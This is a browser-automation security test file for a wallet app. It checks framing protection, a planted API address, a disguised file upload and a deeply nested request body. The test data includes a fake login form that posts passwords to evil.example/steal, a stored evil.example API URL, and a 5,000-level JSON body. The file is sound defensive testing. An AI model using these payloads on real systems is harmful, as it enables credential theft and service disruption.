// What a hostile page, a planted setting, a crafted file or a crafted body can do to the app: the app
// stays out of foreign frames, a production build ignores a stored API address, a previewed document
// never renders as a page of the app, a reload keeps the login, and the sandbox survives deep bodies.
import assert from 'node:assert/strict';
import { execSync } from 'node:child_process';
import { existsSync, readFileSync } from 'node:fs';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { test } from 'node:test';
import { PHONE, launch, settle, shot, until, withApp } from './harness.mjs';
import { loggedIn } from './detail_steps.mjs';
import { startSandbox } from '../sandbox/server.mjs';
import { HEADERS_FILE, parseHeadersFile, policyOfHtml } from '../scripts/csp_plugin.mjs';

const here = path.dirname(fileURLToPath(import.meta.url));
const root = path.resolve(here, '..');
const TOKEN = 'sandbox-token-student';
const LOGGED_IN = loggedIn(TOKEN);

// The production build beside the test build (dist/ for dist-test/, X for X-test), made when missing.
function appBuild() {
  const testDist = path.resolve(root, process.env.DIST_DIR || 'dist-test');
  const dist = process.env.APP_DIST_DIR
    ? path.resolve(root, process.env.APP_DIST_DIR)
    : testDist.endsWith('-test')
      ? testDist.slice(0, -'-test'.length)
      : path.join(root, 'dist');
  if (!existsSync(path.join(dist, HEADERS_FILE)))
    execSync('npx vite build', { cwd: root, stdio: 'ignore', env: { ...process.env, DIST_DIR: dist } });
  return dist;
}

/** A sandbox over the production build, and a phone-sized context in it. */
async function withAppBuild(fn, { storage } = {}) {
  const sandbox = await startSandbox({ port: 0, quiet: true, distDir: appBuild() });
  const context = await (await launch()).newContext({ ...PHONE, locale: 'zh-CN' });
  try {
    if (storage)
      await context.addInitScript((entries) => {
        for (const [k, v] of Object.entries(entries)) localStorage.setItem(k, v);
      }, storage);
    return await fn({ context, baseUrl: sandbox.url.replace(/\/$/, ''), sandbox });
  } finally {
    await context.close();
    await sandbox.close();
  }
}

// The same sandbox under its other name is another origin.
const foreignOf = (baseUrl) => baseUrl.replace('127.0.0.1', 'localhost');

// A page of another site that frames the app; it marks the frame once the frame has loaded.
async function frameFromForeignSite(context, baseUrl, appPath) {
  const foreign = `${foreignOf(baseUrl)}/__foreign/frame.html`;
  await context.route(foreign, (route) =>
    route.fulfill({
      contentType: 'text/html; charset=utf-8',
      body: `<!doctype html><meta name="viewport" content="width=device-width">
        <body style="margin:0"><iframe src="${baseUrl}${appPath}" style="border:0;width:100vw;height:100vh"
        onload="document.body.dataset.loaded = 'yes'"></iframe></body>`,
    }),
  );
  return foreign;
}

const FRAMED = [
  ['cn', { locale: 'zh-CN' }, '为了您的账户安全'],
  ['en', { locale: 'en-GB' }, "For your account's safety"],
  ['hant', { locale: 'zh-Hant-TW' }, '為了您的賬戶安全'],
  ['dark', { locale: 'zh-CN', colorScheme: 'dark' }, '为了您的账户安全'],
];

test('a foreign site framing the app gets a blocked frame from the sandbox', () =>
  withApp(
    async ({ page, context, baseUrl }) => {
      const assets = [];
      page.on('request', (r) => {
        if (r.frame() !== page.mainFrame() && r.url().startsWith(`${baseUrl}/assets/`)) assets.push(r.url());
      });
      await page.goto(await frameFromForeignSite(context, baseUrl, '/wallet'));
      await page.waitForFunction(() => document.body.dataset.loaded === 'yes');
      const frame = page.frames().find((f) => f !== page.mainFrame());
      assert.ok(!frame.url().startsWith(baseUrl), `the app loaded in the frame: ${frame.url()}`);
      assert.deepEqual(assets, []);
    },
    { path: null },
  ));

for (const [name, options, text] of FRAMED) {
  test(`inside a foreign frame the app shows only its notice, whatever the server sends (${name})`, () =>
    withApp(
      async ({ page, context, baseUrl, errors }) => {
        // A host that forgets the framing headers: the app itself must still refuse.
        await context.route(`${baseUrl}/**`, async (route) => {
          if (route.request().resourceType() !== 'document') return route.continue();
          const res = await route.fetch();
          const headers = { ...res.headers() };
          delete headers['x-frame-options'];
          headers['content-security-policy'] = policyOfHtml(await res.text()) ?? '';
          return route.fulfill({ response: res, headers });
        });
        const api = [];
        page.on('request', (r) => {
          if (r.url().startsWith(`${baseUrl}/app/`)) api.push(r.url());
        });
        await page.goto(await frameFromForeignSite(context, baseUrl, '/wallet'));
        const app = page.frameLocator('iframe');
        await app.getByRole('alert').getByText(text).waitFor();
        // Nothing asked for and nothing failed: once all the frame loads has ended.
        await settle(page, { network: true });
        assert.equal(await app.locator('.app-root, [data-route]').count(), 0);
        assert.deepEqual(api, []);
        await shot(page, `framed-notice-${name}`);
        // The browser refuses a foreign frame storage and so the offline worker; nothing else may fail.
        const unexpected = errors.filter((e) => !/register a ServiceWorker/.test(e.message));
        assert.deepEqual(unexpected.map(String), []);
        if (name !== 'cn') return;
        // The link opens the app in a window of its own, where it runs.
        const [opened] = await Promise.all([context.waitForEvent('page'), app.getByRole('link').click()]);
        await opened.waitForLoadState();
        // Logged out in the new window, the wallet asks for the login first.
        await opened.locator('[data-route="/login"]').waitFor();
        assert.equal(await opened.locator('.framed-notice').count(), 0);
      },
      { path: null, allowErrors: true, ...options },
    ));
}

test("the production build's header list is what the sandbox sends, with the page's own policy", () =>
  withAppBuild(async ({ baseUrl }) => {
    const dist = appBuild();
    const list = parseHeadersFile(readFileSync(path.join(dist, HEADERS_FILE), 'utf8'))['/*'];
    const meta = policyOfHtml(readFileSync(path.join(dist, 'index.html'), 'utf8'));
    assert.ok(meta);
    assert.equal(list['content-security-policy'], `${meta}; frame-ancestors 'self'`);
    assert.match(list['content-security-policy'], /form-action 'self'/);
    for (const p of ['/', '/index.html', '/wallet', '/ordinary_pay?id=3']) {
      const res = await fetch(baseUrl + p);
      assert.equal(res.status, 200, p);
      assert.equal(policyOfHtml(await res.text()), meta, p);
      for (const [name, value] of Object.entries(list))
        assert.equal(res.headers.get(name), value, `${p} ${name}`);
    }
  }));

for (const [name, stored] of [
  ['a foreign host', () => 'https://evil.example'],
  ['a path of the own origin', (baseUrl) => `${baseUrl}/evil`],
]) {
  test(`a stored api-url (${name}) moves nothing in the production build`, () =>
    withAppBuild(
      async ({ context, baseUrl }) => {
        await context.addInitScript(
          (v) => localStorage.setItem('api-url', JSON.stringify(v)),
          stored(baseUrl),
        );
        const sent = [];
        context.on('request', (r) => sent.push({ url: r.url(), token: r.headers()['user-token'] }));
        const page = await context.newPage();
        const onload = page.waitForRequest((r) => r.url().startsWith(`${baseUrl}/app/user/onload`));
        await page.goto(baseUrl + '/');
        assert.equal((await onload).headers()['user-token'], TOKEN);
        await page.locator('[data-route="/main"]').waitFor();
        // The home tab's own data is asked for, wherever it goes, before nothing is said to go astray.
        await until(() => sent.some((r) => new URL(r.url).pathname === '/app/site/get-home-data-new'), {
          what: 'the home data asked for',
        });
        await page.waitForTimeout(1000);
        const astray = sent.filter(
          (r) => r.url.startsWith('https://evil.example') || r.url.startsWith(`${baseUrl}/evil`),
        );
        assert.deepEqual(astray, []);
      },
      { storage: LOGGED_IN },
    ));
}

test('a page planted as a document at step four is offered for download, never rendered', () =>
  withApp(
    async ({ page, context, baseUrl }) => {
      await fetch(`${baseUrl}/__offer/profile`, {
        method: 'POST',
        headers: { 'content-type': 'application/json', 'user-token': TOKEN },
        body: JSON.stringify({ guarantor: 'full', visa: 'none' }),
      });
      await page.goto(`${baseUrl}/dev/offer_harness.html?lang=cn`);
      await page.getByTestId('open-overview').click();
      await page.locator('[data-route="/offer"]:not([aria-hidden="true"]) .offer-edit__item').nth(2).click();
      const four = page.locator('[data-route="/offer_order_edit_four"]:not([aria-hidden="true"])');
      await four.getByRole('button', { name: '有', exact: true }).click();
      const chooser = page.waitForEvent('filechooser');
      await four.locator('[data-testid="offer-doc-passport"] .file-update__box').click();
      const hostile =
        '<!doctype html><title>Domaris login</title><form action="https://evil.example/steal" method="post">' +
        '<input name="password"><button>Sign in</button></form>';
      await (
        await chooser
      ).setFiles({ name: 'passport.pdf', mimeType: 'text/html', buffer: Buffer.from(hostile) });
      const tile = four.locator('[data-testid="offer-doc-passport"] .update-hull');
      await tile.waitFor();
      await page.locator('.pop-toast-text').waitFor({ state: 'detached' });
      const pages = [];
      context.on('page', (p) => pages.push(p));
      const [download] = await Promise.all([
        page.waitForEvent('download'),
        four.locator('[data-testid="offer-doc-passport"] .file-update__preview').click(),
      ]);
      assert.equal(download.suggestedFilename(), 'passport.pdf');
      assert.equal(readFileSync(await download.path(), 'utf8'), hostile);
      // Nothing of it became a page: no tab opened, no form in any frame of the app.
      await page.waitForTimeout(500);
      assert.deepEqual(pages, []);
      for (const f of page.frames()) assert.equal(await f.locator('form').count(), 0, f.url());
    },
    { path: null, storage: LOGGED_IN },
  ));

test('logged in, a reload of the wallet is still the wallet, with its balances', () =>
  withApp(
    async ({ page, baseUrl }) => {
      const tokens = [];
      page.on('request', (r) => {
        if (r.url().startsWith(`${baseUrl}/app/`)) tokens.push(r.headers()['user-token']);
      });
      await page.goto(`${baseUrl}/wallet`);
      const wallet = page.locator('[data-route="/wallet"]');
      await wallet.locator('[data-testid="wallet-balance-3"]', { hasText: '380' }).waitFor();
      await page.reload();
      await wallet.locator('[data-testid="wallet-balance-3"]', { hasText: '380' }).waitFor();
      assert.equal(new URL(page.url()).pathname, '/wallet');
      assert.equal(await page.locator('[data-route="/login"]').count(), 0);
      assert.ok(tokens.length > 0);
      assert.deepEqual(new Set(tokens), new Set([TOKEN]));
      await shot(page, 'wallet-reloaded');
    },
    { path: null, storage: LOGGED_IN },
  ));

test('a 5,000-level body is refused with a 4xx and the read-back routes still answer', () =>
  withApp(
    async ({ baseUrl }) => {
      const deep = '{"a":'.repeat(5000) + '1' + '}'.repeat(5000);
      for (const p of ['/__platform/stats', '/__platform/wechat/share']) {
        const res = await fetch(baseUrl + p, {
          method: 'POST',
          headers: { 'content-type': 'application/json' },
          body: deep,
        });
        assert.ok(res.status >= 400 && res.status < 500, `${p}: ${res.status}`);
      }
      for (const p of ['/__platform/log', '/__platform/stats']) {
        const res = await fetch(baseUrl + p);
        assert.equal(res.status, 200, p);
        assert.equal((await res.json()).code, 1);
      }
    },
    { path: null },
  ));
